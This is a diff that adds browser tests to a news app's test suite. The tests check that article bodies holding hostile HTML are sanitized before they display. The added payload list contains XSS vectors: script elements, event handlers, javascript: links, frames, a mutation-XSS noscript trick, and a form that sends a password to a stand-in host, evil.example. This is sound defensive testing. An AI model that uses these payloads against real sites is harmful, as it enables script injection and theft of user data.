@@ -252,3 +252,66 @@ describe('paging and the order of answers', () => {
     }
   });
 });
+
+describe('hostile article bodies', () => {
+  const PAYLOADS: Array<[name: string, body: string, kept: string[]]> = [
+    ['a script element', `<p>Before</p><script>document.title='PWNED'</script><p>After</p>`, ['Before', 'After']],
+    ['event attributes', `<p onclick="document.title='PWNED'" onmouseover="document.title='PWNED'">Hover me</p>`, ['Hover me']],
+    ['a picture that fails on purpose', `<img src="x" onerror="document.title='PWNED'">Picture caption`, ['Picture caption']],
+    ['a javascript: link', `<a href="javascript:document.title='PWNED'">Click here</a>`, ['Click here']],
+    ['a data: link', `<a href="data:text/html,<script>alert(1)</script>">Data link</a>`, ['Data link']],
+    ['frames', `<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe><p>Framed</p>`, ['Framed']],
+    ['styles', `<style>body{display:none}</style><p style="position:fixed;inset:0;background:red">Styled</p>`, ['Styled']],
+    ['a form', `<form action="https://evil.example"><input name="password" value="secret"><button formaction="https://evil.example">Send</button></form>`, ['Send']],
+    ['an svg with script', `<p>Drawing</p><svg onload="document.title='PWNED'"><script>alert(1)</script><text>Vector</text></svg>`, ['Drawing']],
+    ['markup hidden in an attribute', `<noscript><p title="</noscript><img src=x onerror=alert(1)>">Tricky</p></noscript><p>Plain</p>`, ['Plain']],
+    ['an object and an embed', `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>Embedded</p>`, ['Embedded']],
+    ['a formula that links to script', `<p><span class="ql-formula" data-value="\\href{javascript:alert(1)}{x}">z</span> TeX</p>`, ['TeX']],
+    ['a base element and a meta refresh', `<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><p>Based</p>`, ['Based']],
+  ];
+
+  it.each(PAYLOADS)('draws %s as text and runs nothing', async (name, body, kept) => {
+    const key = `h${PAYLOADS.findIndex(([n]) => n === name).toString().padStart(3, '0')}`;
+    await server.db.update('', articleWrites(key, { title: `Hostile ${name}`, category1: 'Opinion', category2: 'Opinion', orgid: bugle, publisher: 'Bugle', timestamp: 1_700_000_500_000, body }) as never);
+    const errorsBefore = olive.errors.length;
+    await open(olive, `/?id=${key}#fullnewsarticle`);
+    const bodyEl = onPage(olive.page, 'fullnewsarticle').locator('#articlebody');
+    await expect.poll(() => bodyEl.textContent(), TREE_WAIT).not.toBe('Loading Article Body...');
+    await olive.page.waitForTimeout(200);
+    const text = (await bodyEl.textContent()) ?? '';
+    for (const piece of kept) expect(text).toContain(piece);
+    const found = await bodyEl.evaluate((el) => ({
+      elements: [...el.querySelectorAll('script, style, iframe, object, embed, form, input, button, svg, img, base, meta, noscript')].map((e) => e.tagName),
+      handlers: [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].filter((a) => /^on/i.test(a.name) || a.name === 'style' && !e.closest('.katex')).map((a) => a.name)),
+      hrefs: [...el.querySelectorAll('[href]')].map((e) => e.getAttribute('href')).filter((h) => !/^https?:\/\//i.test(h ?? '')),
+    }));
+    expect(found).toEqual({ elements: [], handlers: [], hrefs: [] });
+    expect(await olive.page.title()).toBe(`Hostile ${name}`);
+    expect(await olive.page.locator('.dialog.modal-in').count()).toBe(0);
+    // Parsing the body apart reports what the page's security policy would refuse; nothing else may appear.
+    expect(olive.errors.slice(errorsBefore).filter((e) => !e.includes('Content Security Policy'))).toEqual([]);
+  });
+
+  it('keeps what the editor makes and draws formulas', async () => {
+    const body =
+      '<h1>Heading one</h1><h2>Heading two</h2><h3>Heading three</h3><p><strong>Bold</strong> <em>italic</em> <u>underlined</u><br>next line</p>' +
+      '<ol><li data-list="ordered">first</li><li data-list="bullet">dot</li></ol><blockquote>Quoted</blockquote>' +
+      '<div class="ql-code-block-container"><div class="ql-code-block">let x = 1;</div></div>' +
+      '<p><a href="https://example.org/read" target="_self">Read more</a> <span class="ql-formula" data-value="e=mc^2"></span></p>';
+    await server.db.update('', articleWrites('h900', { title: 'Well formed', category1: 'Science', category2: 'Tech', orgid: planet, publisher: 'Daily Planet', timestamp: 1_700_000_600_000, body }) as never);
+    for (const p of [olive, ravi]) {
+      await open(p, '/?id=h900#fullnewsarticle');
+      const bodyEl = onPage(p.page, 'fullnewsarticle').locator('#articlebody');
+      await bodyEl.locator('.katex').waitFor(WAIT);
+      expect(await bodyEl.evaluate((el) => [...el.children].map((c) => c.tagName))).toEqual(['H1', 'H2', 'H3', 'P', 'OL', 'BLOCKQUOTE', 'DIV', 'P']);
+      expect(await bodyEl.locator('strong, em, u, br, li[data-list="bullet"]').count()).toBe(5);
+      expect(await bodyEl.locator('a').evaluate((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
+        'https://example.org/read',
+        '_blank',
+        'noopener noreferrer',
+      ]);
+      expect(await bodyEl.locator('.ql-formula .katex-mathml annotation').textContent()).toBe('e=mc^2');
+      await shot(p.page, `fullarticle-formatted-${p.layout}`);
+    }
+  });
+});
